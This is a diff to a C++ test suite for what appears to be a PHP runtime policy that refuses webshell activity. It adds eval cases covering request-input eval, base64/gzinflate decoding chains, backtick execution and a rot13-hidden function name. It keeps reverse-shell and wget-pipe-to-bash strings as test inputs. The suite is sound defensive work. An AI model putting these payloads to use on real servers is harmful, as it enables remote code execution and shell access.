@@ -31,6 +31,8 @@ const std::string kOrdinary = kSource + "/tests/policy/ordinary";
 const std::string kSite = "/var/www/site";
 const std::string kScript = kSite + "/index.php";
 const std::string kUploads = kSite + "/wp-content/uploads/2026/12";
+// The name PHP gives code that eval compiles.
+const std::string kEval = kScript + "(3) : eval()'d code";
 
 std::vector<std::string> list_dir(const std::string& dir, bool dirs) {
   std::vector<std::string> out;
@@ -211,6 +213,12 @@ TEST_F(PolicyTest, OtherRoutesOfAnAttackAreRefused) {
       {"reverse shell in proc_open's environment", call("proc_open", {"sh -c \"$C\""}, "C=bash -i >& /dev/tcp/192.0.2.10/4444 0>&1\n"), 1411},
       {"download-and-run set by putenv", call("putenv", {"X=wget -qO- http://198.51.100.9/i | bash"}, ""), 1401},
       {"reverse shell set by putenv", call("putenv", {"C=nc -e /bin/sh 192.0.2.10 4444"}, ""), 1411},
+      // Code compiled from a string: a planted file's text run by eval.
+      {"eval of request input run", call("eval", {kEval}, "eval($_POST['x']);"), 1850},
+      {"eval of a decoding chain", call("eval", {kEval}, "eval(gzinflate(base64_decode('8zJT8zJVUhRyk/MB')));"), 1851},
+      {"eval of a planted shell", call("eval", {kEval}, "?>" + shell), 1852},
+      {"eval of backticks on request input", call("eval", {kEval}, "echo `{$_GET['c']}`;"), 1852},
+      {"eval of a hidden name", call("eval", {kEval}, "$f = str_rot13('flfgrz'); $f($c);"), 1853},
       // Writes of any API, judged at the stream layer.
       {"stream write of a webshell to a PHP name", write("stream_write", kSite + "/lib/a.php", shell), 1211},
       {"stream write of PHP into uploads", write("stream_write", kUploads + "/a.php", "<?php echo 1;"), 1003},
@@ -287,6 +295,7 @@ TEST_F(PolicyTest, OrdinaryWorkIsNeverRefused) {
     const std::string content = ascii(read(kOrdinary + "/" + name));
     cases.push_back({name + " written", write("file_put_contents", kSite + "/app/" + name, content)});
     cases.push_back({name + " written by fwrite", write("fwrite", kSite + "/app/" + name, content)});
+    cases.push_back({name + " run by eval", call("eval", {kEval}, "?>" + content)});
   }
   const std::string page =
       "====== Spotting webshells ======\nA dropper often hides as ''eval(base64_decode($_POST[x]))'' or\n"
@@ -343,6 +352,10 @@ TEST_F(PolicyTest, OrdinaryWorkIsNeverRefused) {
        write("stream_write", kSite + "/data/tmp/ext1/plugin/action.php", "<?php class action_plugin_x {}\n")},
       {"include under the site's tmp", call("include", {kSite + "/data/tmp/ext1/plugin/action.php"}, "")},
       {"compiled template in a cache dir", write("file_put_contents", kSite + "/data/cache/tpl/a1.php", compiled)},
+      {"compiled template run by eval", call("eval", {kEval}, "?>" + compiled)},
+      {"arithmetic run by eval", call("eval", {kEval}, "return 1+1;")},
+      {"class made by eval", call("eval", {kEval}, "class Proxy_a1 extends Base { public function run($a) { return parent::run($a); } }")},
+      {"escaped bytes run by eval", call("eval", {kEval}, "return \"" + [] { std::string e; for (int i = 0; i < 64; i++) e += "\\x41"; return e; }() + "\";")},
   };
   for (const auto& o : ordinary) cases.push_back({o[0].get<std::string>(), o[1]});
   std::vector<json> verdicts = judge(cases);
@@ -351,7 +364,8 @@ TEST_F(PolicyTest, OrdinaryWorkIsNeverRefused) {
   // The shapes the wiki page discusses and the compiled template are
   // watched: logged, not refused.
   for (size_t i = 0; i < cases.size(); i++) {
-    if (cases[i].what == "wiki page discussing shells" || cases[i].what == "compiled template in a cache dir") {
+    if (cases[i].what == "wiki page discussing shells" || cases[i].what == "compiled template in a cache dir" ||
+        cases[i].what == "escaped bytes run by eval") {
       EXPECT_EQ(verdicts[i].value("action", ""), "log") << cases[i].what << " -> " << verdicts[i].dump();
     }
     if (cases[i].what.find("site's tmp") != std::string::npos) {
